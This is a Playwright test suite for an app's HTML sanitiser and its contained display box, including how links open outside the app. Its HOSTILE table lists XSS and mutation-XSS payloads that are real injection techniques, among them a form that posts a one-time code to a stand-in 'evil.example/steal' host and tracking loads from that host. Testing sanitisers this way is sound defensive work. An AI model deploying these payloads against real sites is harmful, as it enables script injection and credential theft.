// HTML from the server in Chromium's own parser: a table of hostile markup through the one sanitiser,
// the box that paints only inside itself, and links that open outside the app and never in it.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import { on, openApp } from './app.ts';
import { acceptRefusedHandlers } from './content_policy.ts';
import { journey, snap } from './harness.ts';

const run = journey({ demoServer: false, harness: 'server_html' });

/**
 * The globals the tests use on the harness page. Script payloads in the table set hacked, each to
 * its own number, so a leftover value such as 3 points to the row that ran. The replaced
 * window.open fills opened.
 */
interface HtmlWindow {
  sanitizeHtml(html: string): string;
  showHtml(html: string): void;
  hacked?: unknown;
  opened: string[];
}

/** The page that shows server HTML, on its own (it answers its own requests); links opened outside are recorded. */
async function openBox(): Promise<Page> {
  const { page } = await openApp(run, {
    harness: '',
    forward: [],
    landing: 'HtmlPage',
    before: (tab) =>
      tab.addInitScript(() => {
        const w = window as unknown as HtmlWindow;
        w.opened = [];
        window.open = (url?: string | URL) => (w.opened.push(String(url)), { closed: false } as Window);
      }),
  });
  return page;
}

/**
 * The markup travels as an argument and not as part of the script text, so quotes and tags in it
 * reach showHtml unchanged.
 */
const show = (page: Page, html: string) => page.evaluate((h) => (window as unknown as HtmlWindow).showHtml(h), html);

// Each is cleaned, parsed again by Chromium and shown in the box; none may run, load or cover.
const HOSTILE: Array<[string, string]> = [
  ['svg onload', '<svg onload="window.hacked=1"><circle r="5"/></svg>'],
  ['img onerror', '<img src="x" onerror="window.hacked=2">'],
  ['javascript: link', '<a href="javascript:window.hacked=3">tap</a>'],
  ['javascript: link with a tab and blanks', '<a href=" jav&#x09;ascript:window.hacked=4">tap</a>'],
  ['javascript: picture', '<img src="javascript:window.hacked=5">'],
  ['data: link', '<a href="data:text/html,&lt;script&gt;parent.hacked=6&lt;/script&gt;">tap</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.hacked=7</script>"></iframe>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base', '<base href="https://evil.example/"><a href="/account">tap</a>'],
  ['form action', '<form action="https://evil.example/steal"><input name="otp"><button>Verify</button></form>'],
  ['area href', '<map name="m"><area shape="rect" coords="0,0,400,400" href="https://evil.example/"></map><img usemap="#m" src="x.png">'],
  ['fixed-position cover', '<div style="position:fixed;inset:0;z-index:99999;background:red">Sign in again</div>'],
  ['CSS url()', '<p style="background-image:url(https://evil.example/track.png);color:red">track</p>'],
  ['style element', '<style>body{display:none}</style><p>x</p>'],
  ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['the app\'s own classes', '<div class="MuiBackdrop-root MuiModal-backdrop">cover</div>'],
  ['script', '<script>window.hacked=8</script>'],
  ['details ontoggle', '<details open ontoggle="window.hacked=9"><summary>s</summary></details>'],
  ['object and embed', '<object data="javascript:window.hacked=10"></object><embed src="javascript:window.hacked=11">'],
  ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=1 onerror=window.hacked=12>">'],
  ['mXSS through math', '<math><mtext><table><mglyph><style><img src=x onerror=window.hacked=13>'],
  ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=window.hacked=14>">'],
  ['mXSS through nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.hacked=15>'],
  ['a font name that hides a declaration', '<span style="font-family: &quot;a;position:fixed;inset:0&quot;; color: red">x</span>'],
];

describe('server HTML', () => {
  it('cleans a table of hostile HTML so that nothing runs, loads, navigates or covers the app', async () => {
    const page = await openBox();
    const start = page.url();
    // The rows share one page, so a script that starts late is still caught by the checks after
    // the loop, even when another row is already showing.
    for (const [name, html] of HOSTILE) {
      const findings = await page.evaluate((input) => {
        const w = window as unknown as HtmlWindow;
        const clean = w.sanitizeHtml(input);
        // A template's content is inert: parsing into it runs no script and loads no picture. The
        // cleaned text can thus be inspected as Chromium reads it a second time, which is where
        // the mXSS rows would change shape.
        const probe = document.createElement('template');
        probe.innerHTML = clean;
        const found: string[] = [];
        // Elements that must be gone whatever their attributes. The template element is listed
        // too, because querySelectorAll does not look inside a nested template's content.
        const forbidden = 'script,style,link,meta,base,form,input,button,textarea,select,iframe,frame,object,embed,map,area,svg,math,noscript,template';
        for (const el of probe.content.querySelectorAll(forbidden)) found.push('<' + el.localName + '>');
        for (const el of probe.content.querySelectorAll('*')) {
          for (const attr of Array.from(el.attributes)) {
            // Blanks are removed and case is folded before the tests below. The tab row, already
            // decoded by the parser, goes from " jav", a tab and "ascript:window.hacked=4" to
            // "javascript:window.hacked=4".
            const value = attr.value.replace(/\s/g, '').toLowerCase();
            // Class is refused with the handlers because the app's own class names would let
            // server markup borrow its styles, as the backdrop row tries to.
            if (attr.name.startsWith('on') || ['srcdoc', 'class', 'usemap', 'action', 'formaction'].includes(attr.name)) found.push(attr.name);
            // A data: address is let through on src alone, where a picture may carry its bytes
            // inline; the next line still refuses javascript: there. Only the first 12 characters
            // are reported, for example "javascript:w".
            if (/^(javascript|data|vbscript):/.test(value) && attr.name !== 'src') found.push(attr.name + '=' + value.slice(0, 12));
            if (attr.name === 'src' && value.startsWith('javascript:')) found.push('src=javascript');
            // The whole style text is searched, not just the property names, so a declaration
            // hidden inside a quoted font name is reported as well.
            if (attr.name === 'style' && /position|url|inset|z-index|display/.test(value)) found.push('style=' + value);
          }
        }
        // Sanitising what was sanitised changes nothing.
        if (w.sanitizeHtml(clean) !== clean) found.push('not stable');
        return { clean, found };
      }, html);
      assert.deepEqual(findings.found, [], `${name}: ${findings.clean}`);
      // After the inert check the raw markup goes through the real display path, where handlers
      // could fire and loads could start. The short pause gives them time to do so.
      await show(page, html);
      await page.waitForTimeout(150);
    }
    await page.waitForTimeout(600);
    assert.equal(await page.evaluate(() => (window as unknown as HtmlWindow).hacked), undefined);
    assert.equal(page.url(), start, 'nothing navigated the app');
    // Searches the whole document and not only the box, since a base or refresh element acts on
    // the page wherever it stands.
    assert.equal(await page.evaluate(() => document.querySelectorAll('base, meta[http-equiv="refresh" i]').length), 0);
    acceptRefusedHandlers();
  });

  it('keeps text formatting: bold, lists, links, pictures, colours, sizes and alignment', async () => {
    const page = await openBox();
    // The result is compared as a string, so this input is written just as it should come out,
    // down to the spaces in the styles and the order of attributes. A change in either fails the
    // test even if the page would look the same.
    const html =
      '<h2>Care</h2><p style="text-align: center"><strong>Fresh</strong> <em>okra</em> <span style="color: #ff0000; background-color: rgb(255, 255, 0); font-family: Ubuntu, serif; font-size: 16px">red</span></p>' +
      '<ul><li>one</li></ul><p><a href="https://maker.example/care" title="care">guide</a> <img src="https://img.example/a.png" alt="a"></p>';
    const clean = await page.evaluate((h) => (window as unknown as HtmlWindow).sanitizeHtml(h), html);
    assert.equal(clean, html);
  });

  it('paints a fixed-position element inside its box, and Back still takes the tap', async () => {
    const page = await openBox();
    await show(page, '<p>Terms</p><div style="position:fixed;inset:0;z-index:99999;background:red">Sign in again</div>');
    const box = page.getByTestId('server-html');
    await box.getByText('Sign in again').waitFor();
    assert.equal(await box.evaluate((el) => getComputedStyle(el).contain), 'content');
    // Whatever slipped into the box positioned itself against the box alone.
    const inner = await box.evaluate((el) => {
      const cover = document.createElement('div');
      cover.setAttribute('style', 'position:fixed;inset:0;background:rgba(255,0,0,0.5)');
      el.appendChild(cover);
      const a = cover.getBoundingClientRect();
      const b = el.getBoundingClientRect();
      return { inside: a.top >= b.top - 1 && a.bottom <= b.bottom + 1 && a.left >= b.left - 1 && a.right <= b.right + 1, cover: a.height };
    });
    assert.ok(inner.inside, 'a fixed element stays inside the box');
    await snap(page, 'server-html-contained-light');
    const back = await page.getByRole('button', { name: 'Back' }).boundingBox();
    assert.ok(back);
    await page.mouse.click(back.x + back.width / 2, back.y + back.height / 2);
    await page.getByTestId('first-page').waitFor();
    await on(page, 'HtmlPage').waitFor({ state: 'detached' });
  });

  it('opens web links outside through the URL helper, and never moves the app', async () => {
    const page = await openBox();
    const start = page.url();
    // One absolute web address, one relative path, one mail link and one fragment. The first link
    // wraps its text in two more elements, so the tap lands on the inner one and the link around
    // it has to be found.
    await show(page, '<p><a href="https://maker.example/care"><span>care <b>guide</b></span></a> <a href="/account">relative</a> <a href="mailto:a@b.example">mail</a> <a href="#top">top</a></p>');
    const box = page.getByTestId('server-html');
    await box.getByText('guide').click();
    await box.getByText('relative').click();
    await box.getByText('mail').click();
    await box.getByText('top').click();
    await page.waitForTimeout(300);
    // Four taps and exactly one entry: only the https link may reach window.open.
    assert.deepEqual(await page.evaluate(() => (window as unknown as HtmlWindow).opened), ['https://maker.example/care']);
    // Also covers the fragment link, which would have added "#top" to the address if the browser
    // had followed it.
    assert.equal(page.url(), start);
    // A link that is not a web address says so instead of opening.
    await page.locator('.pel-snack', { hasText: 'Could not launch /account' }).waitFor();
  });
});
